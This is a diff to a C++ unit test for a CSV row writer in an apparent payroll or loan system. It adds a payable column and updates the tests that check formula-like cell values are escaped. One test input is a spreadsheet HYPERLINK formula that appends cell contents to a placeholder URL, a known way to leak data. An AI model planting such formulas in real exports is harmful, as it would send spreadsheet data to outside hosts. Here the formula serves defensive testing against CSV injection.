@@ -23,13 +23,14 @@ protected:
   void finish_writing() override {}
 };
 
-std::string csv_of(const std::string& employee, const std::string& concept_code, double amount) {
+std::string csv_of(const std::string& employee, const std::string& concept_code, double amount,
+                   std::int64_t payable = 1250) {
   TextOutput out;
-  RowWriter writer(RowFormat::csv, out);
+  RowWriter writer(RowFormat::csv, 2, out);
   Loan loan;
   loan.employee = employee;
   loan.number = "L1";
-  writer.add(loan, {QueueRow{concept_code, amount}});
+  writer.add(loan, {QueueRow{concept_code, amount, payable}});
   writer.finish();
   out.finish();
   return out.text.substr(out.text.find('\n') + 1);
@@ -41,34 +42,34 @@ TEST(CsvCells, TextsThatASpreadsheetTakesForAFormulaAreWrittenAsText) {
   };
   const Case cases[] = {
       {"=HYPERLINK(\"http://x.example/?\"&A1,\"ok\")",
-       "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"ok\"\")\",L1,CAP,12.5\n"},
-      {"=1+1", "\"'=1+1\",L1,CAP,12.5\n"},
-      {"+41", "\"'+41\",L1,CAP,12.5\n"},
-      {"-2+3", "\"'-2+3\",L1,CAP,12.5\n"},
-      {"@SUM(A1:A9)", "\"'@SUM(A1:A9)\",L1,CAP,12.5\n"},
-      {"\tE1", "\"'\tE1\",L1,CAP,12.5\n"},
-      {"\rE1", "\"'\rE1\",L1,CAP,12.5\n"},
-      {"'E1", "\"''E1\",L1,CAP,12.5\n"},  // so that "'=1" and "=1" stay apart
-      {"'=1", "\"''=1\",L1,CAP,12.5\n"},
-      {"E=1", "E=1,L1,CAP,12.5\n"},  // only the first character counts
-      {"E-1", "E-1,L1,CAP,12.5\n"},
-      {"O'Brien", "O'Brien,L1,CAP,12.5\n"},
-      {"E1 ", "\"E1 \",L1,CAP,12.5\n"},
-      {"", ",L1,CAP,12.5\n"},
+       "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"ok\"\")\",L1,CAP,12.5,12.50\n"},
+      {"=1+1", "\"'=1+1\",L1,CAP,12.5,12.50\n"},
+      {"+41", "\"'+41\",L1,CAP,12.5,12.50\n"},
+      {"-2+3", "\"'-2+3\",L1,CAP,12.5,12.50\n"},
+      {"@SUM(A1:A9)", "\"'@SUM(A1:A9)\",L1,CAP,12.5,12.50\n"},
+      {"\tE1", "\"'\tE1\",L1,CAP,12.5,12.50\n"},
+      {"\rE1", "\"'\rE1\",L1,CAP,12.5,12.50\n"},
+      {"'E1", "\"''E1\",L1,CAP,12.5,12.50\n"},  // so that "'=1" and "=1" stay apart
+      {"'=1", "\"''=1\",L1,CAP,12.5,12.50\n"},
+      {"E=1", "E=1,L1,CAP,12.5,12.50\n"},  // only the first character counts
+      {"E-1", "E-1,L1,CAP,12.5,12.50\n"},
+      {"O'Brien", "O'Brien,L1,CAP,12.5,12.50\n"},
+      {"E1 ", "\"E1 \",L1,CAP,12.5,12.50\n"},
+      {"", ",L1,CAP,12.5,12.50\n"},
   };
   for (const auto& c : cases) {
     const std::string line = csv_of(c.employee, "CAP", 12.5);
     EXPECT_EQ(line, c.line) << c.employee;
     const auto fields = testing::csv_fields(line.substr(0, line.size() - 1));
-    ASSERT_EQ(fields.size(), 4u) << line;
+    ASSERT_EQ(fields.size(), 5u) << line;
     EXPECT_EQ(fields[0], c.employee) << line;
   }
 }
 
 TEST(CsvCells, ConceptCodesAreTextCellsAndAmountsStayNumbers) {
-  EXPECT_EQ(csv_of("E1", "-CAP", 12.5), "E1,L1,\"'-CAP\",12.5\n");
-  EXPECT_EQ(csv_of("E1", "CAP", -12.5), "E1,L1,CAP,-12.5\n");
-  EXPECT_EQ(csv_of("E1", "CAP", -0.01), "E1,L1,CAP,-0.01\n");
+  EXPECT_EQ(csv_of("E1", "-CAP", 12.5), "E1,L1,\"'-CAP\",12.5,12.50\n");
+  EXPECT_EQ(csv_of("E1", "CAP", -12.5, -1250), "E1,L1,CAP,-12.5,-12.50\n");
+  EXPECT_EQ(csv_of("E1", "CAP", -0.01, -1), "E1,L1,CAP,-0.01,-0.01\n");
 }
 
 }  // namespace
